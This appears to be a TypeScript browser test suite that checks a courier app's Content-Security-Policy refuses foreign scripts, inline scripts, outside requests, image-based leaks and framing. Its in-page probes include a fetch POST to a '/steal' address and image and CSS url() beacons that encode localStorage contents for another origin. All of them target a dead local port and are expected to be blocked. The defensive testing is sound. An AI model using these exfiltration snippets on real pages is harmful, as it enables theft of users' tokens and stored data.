/*
 * Checks the Content-Security-Policy of the web build from both sides: it must refuse foreign
 * scripts, inline scripts, requests, images and framing, and still let the app log in, publish and
 * draw the courier's photo. One page serves the tests in order, and the photo test needs the
 * log-in done before it. The probes are strings evaluated in the page, which collect the browser's
 * violation events. Tests that provoke refusals on that page empty `day.pageErrors` afterwards, so
 * that the last test judges the app and not the probes.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';

import { redisGet } from '../test/redisProbe';
import { startCourierDay, type CourierDay } from './support/courierDay';
import { goOnline, logIn, openApp } from './support/steps';

/**
 * Runs in the page (as text, so that no compiled helper is missing there): what its policy did
 * with a script of another origin, an inline script and a request to another origin.
 */
const tryForeignScriptAndRequest = `(async () => {
  const refused = [];
  document.addEventListener('securitypolicyviolation', (event) =>
    refused.push(event.effectiveDirective),
  );
  const script = document.createElement('script');
  script.src = 'http://127.0.0.1:9/injected.js';
  const scriptEnded = new Promise((resolve) => {
    script.onerror = resolve;
    script.onload = resolve;
  });
  document.head.append(script);
  await scriptEnded;
  let sent = true;
  try {
    await fetch('http://127.0.0.1:9/steal', { method: 'POST', body: 'token' });
  } catch {
    sent = false;
  }
  const inline = document.createElement('script');
  inline.textContent = 'window.__inlineRan = true;';
  document.head.append(inline);
  await new Promise((resolve) => setTimeout(resolve, 100));
  return {
    refused: [...new Set(refused)].sort(),
    sent,
    inlineRan: window.__inlineRan === true,
  };
})()`;

/**
 * Runs in the page: a script that sends what it read to another origin the way an image and a
 * style's url() would, as the policy's `img-src` once let it (any https: origin); gives the
 * blocked addresses once both were refused, or what was refused within the wait.
 */
const trySendingThroughImages = `(async () => {
  const refused = [];
  document.addEventListener('securitypolicyviolation', (event) =>
    refused.push(event.effectiveDirective + ' ' + event.blockedURI),
  );
  const stolen = encodeURIComponent(JSON.stringify(Object.entries(localStorage)));
  new Image().src = 'https://127.0.0.1:9/pixel.png?t=' + stolen;
  const box = document.createElement('div');
  box.style.cssText = 'position:fixed;top:0;left:0;width:8px;height:8px';
  box.style.backgroundImage = 'url("https://127.0.0.1:9/style.png?t=' + stolen + '")';
  document.body.append(box);
  for (let waited = 0; refused.length < 2 && waited < 5000; waited += 50) {
    await new Promise((resolve) => setTimeout(resolve, 50));
  }
  box.remove();
  return refused.map((entry) => entry.replace(/\\?.*/, '')).sort();
})()`;

/** The courier's photo, from the address the profile gave, has been drawn. */
const photoLoaded = `[...document.images].some(
  (image) => image.src.includes('/images/couriers/') && image.complete && image.naturalWidth > 0,
)`;

/** A page of another origin that puts the app in a frame. */
function startFramingPage(appUrl: string): Promise<{ url: string; close(): Promise<void> }> {
  // Answers every path with the same page. Its port differs from the app's, which is enough to
  // make it another origin.
  const server = http.createServer((_, response) => {
    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    response.end(`<!doctype html><title>Elsewhere</title><iframe src="${appUrl}/"></iframe>`);
  });
  return new Promise((resolve) => {
    // Port 0 lets the system pick a free port, which is known once the server listens; that is why
    // the address is built inside the callback.
    server.listen(0, '127.0.0.1', () => {
      resolve({
        url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/`,
        close: () =>
          new Promise((done) => {
            // `close` calls back when the open connections have ended, and a browser may keep some
            // alive. Cutting them right after keeps the clean-up from waiting on them.
            server.close(() => done());
            server.closeAllConnections();
          }),
      });
    });
  });
}

describe('the web build’s Content-Security-Policy', () => {
  let day: CourierDay;

  beforeAll(async () => {
    day = await startCourierDay('security-policy');
    await openApp(day.page);
  });
  afterAll(() => day?.close());

  test('is in the page, naming the configured addresses', async () => {
    const policy = await day.page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    // The semicolon is part of the check: it ends the directive, so a further source after 'self'
    // would make this fail. The same goes for `img-src` below.
    expect(policy).toContain("script-src 'self';");
    expect(policy).toContain(`img-src 'self' ${new URL(day.sandbox.apiUrl).origin};`);
    const { sandbox } = day;
    const { host, port } = sandbox.channel;
    // Built from the running sandbox, because its ports are picked anew for each day. The order of
    // the sources matters, as this compares plain text.
    expect(policy).toContain(
      `connect-src 'self' ${new URL(sandbox.apiUrl).origin} ws://${host}:${port} ${sandbox.tunnelUrl}`,
    );
  });

  test('refuses a script of another origin, an inline script and a request elsewhere', async () => {
    const outcome = await day.page.evaluate(tryForeignScriptAndRequest);
    // Both scripts are refused under `script-src-elem` and the probe drops duplicates, so three
    // refusals give two names. `inlineRan` is what tells that the inline script in particular did
    // not run.
    expect(outcome).toEqual({
      refused: ['connect-src', 'script-src-elem'],
      sent: false,
      inlineRan: false,
    });
    // Those refusals were the test's own.
    day.pageErrors.length = 0;
  });

  test('lets the app log in, go online and reach the channel and Redis', async () => {
    const { page, redis } = day;
    await day.context.setGeolocation({ latitude: 38.7223, longitude: -9.1393 });
    await logIn(page);
    await goOnline(page);
    // Polls about every 100 ms for up to 10 seconds. A key that stays absent ends the loop at the
    // deadline, and the expectation after it then fails.
    const deadline = Date.now() + 10_000;
    while ((await redisGet(redis, 'dg-42')) === null && Date.now() < deadline) {
      await new Promise((resolve) => setTimeout(resolve, 100));
    }
    expect(await redisGet(redis, 'dg-42')).not.toBeNull();
  });

  test('refuses an image and a style’s url() to another origin, while the photo loads', async () => {
    const { page } = day;
    // The drawn photo shows that the policy still lets images through from an address the app
    // needs, so the refusals below don't come from a ban on all images.
    await page.waitForFunction(photoLoaded);
    expect(await page.evaluate(trySendingThroughImages)).toEqual([
      'img-src https://127.0.0.1:9/pixel.png',
      'img-src https://127.0.0.1:9/style.png',
    ]);
    // Empties the array in place, because the page's listeners go on pushing into this same one.
    day.pageErrors.length = 0;
  });

  test('cannot be put in a frame by a page of another origin', async () => {
    const framing = await startFramingPage(day.sandbox.webUrl!);
    // A page of its own, since `day.pageErrors` is filled by listeners on `day.page`; the refusal
    // expected here stays out of that list.
    const page = await day.context.newPage();
    try {
      // Listening starts before the navigation, as the message may come while the page is still
      // loading.
      const refusal = page.waitForEvent('console', (message) =>
        message.text().includes("frame-ancestors 'none'"),
      );
      await page.goto(framing.url);
      await refusal;
      // A refused iframe still has a frame in the page, so one should be found. If none is, the
      // optional call gives undefined, which is not 0, and the test fails.
      const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
      expect(await frame?.getByRole('button', { name: 'Fazer login' }).count()).toBe(0);
    } finally {
      await page.close();
      await framing.close();
    }
  });

  test('the page raised no uncaught error and broke no rule of its policy', () => {
    // The list takes policy refusals as well as uncaught errors, so one empty array answers for
    // both.
    expect(day.pageErrors).toEqual([]);
  });
});
